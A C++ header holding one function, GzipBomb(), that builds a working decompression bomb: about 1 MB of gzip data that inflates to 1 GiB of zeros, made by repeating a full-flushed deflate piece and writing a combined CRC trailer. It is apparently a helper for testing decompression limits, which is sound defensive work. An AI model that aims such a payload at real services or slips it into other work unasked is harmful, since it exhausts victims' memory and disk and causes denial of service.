#pragma once
// A gzip stream of about 1 MB that inflates to 1 GiB of zeros, built in a
// moment: 1 MiB of zeros deflated once with a full flush (byte-aligned, the
// window reset, so every such piece is the same bytes), that piece 1024
// times, an empty final block and the trailer of the whole.
#include <zlib.h>

#include <cstdint>
#include <stdexcept>
#include <string>
#include <vector>

inline std::string GzipBomb() {
    constexpr size_t kPiece = 1 << 20, kPieces = 1024;
    const std::vector<unsigned char> zeros(kPiece, 0);
    z_stream z{};
    if (deflateInit2(&z, 9, Z_DEFLATED, 15 + 16, 9, Z_DEFAULT_STRATEGY) != Z_OK)
        throw std::runtime_error("deflateInit2 failed");
    auto deflatePiece = [&z, &zeros] {
        std::string out(kPiece, '\0');
        z.next_in = const_cast<unsigned char*>(zeros.data());
        z.avail_in = static_cast<uInt>(zeros.size());
        z.next_out = reinterpret_cast<unsigned char*>(out.data());
        z.avail_out = static_cast<uInt>(out.size());
        if (deflate(&z, Z_FULL_FLUSH) != Z_OK || z.avail_in != 0) throw std::runtime_error("deflate failed");
        out.resize(out.size() - z.avail_out);
        return out;
    };
    const std::string first = deflatePiece();  // the gzip header and the first piece
    const std::string piece = deflatePiece();
    deflateEnd(&z);
    std::string bomb = first;
    bomb.reserve(first.size() + piece.size() * (kPieces - 1) + 10);
    for (size_t i = 1; i < kPieces; ++i) bomb += piece;
    bomb += std::string("\x03\x00", 2);  // a final fixed-code block holding only its end
    uLong crc = crc32(0, zeros.data(), static_cast<uInt>(zeros.size()));
    uLong whole = crc;
    for (size_t n = 1; n < kPieces; n *= 2) whole = crc32_combine(whole, whole, static_cast<z_off_t>(n * kPiece));
    const uint32_t size = static_cast<uint32_t>(kPiece * kPieces);  // modulo 2^32, as gzip keeps it
    for (uint32_t v : {static_cast<uint32_t>(whole), size})
        for (int b = 0; b < 4; ++b) bomb += static_cast<char>((v >> (8 * b)) & 0xff);
    return bomb;
}
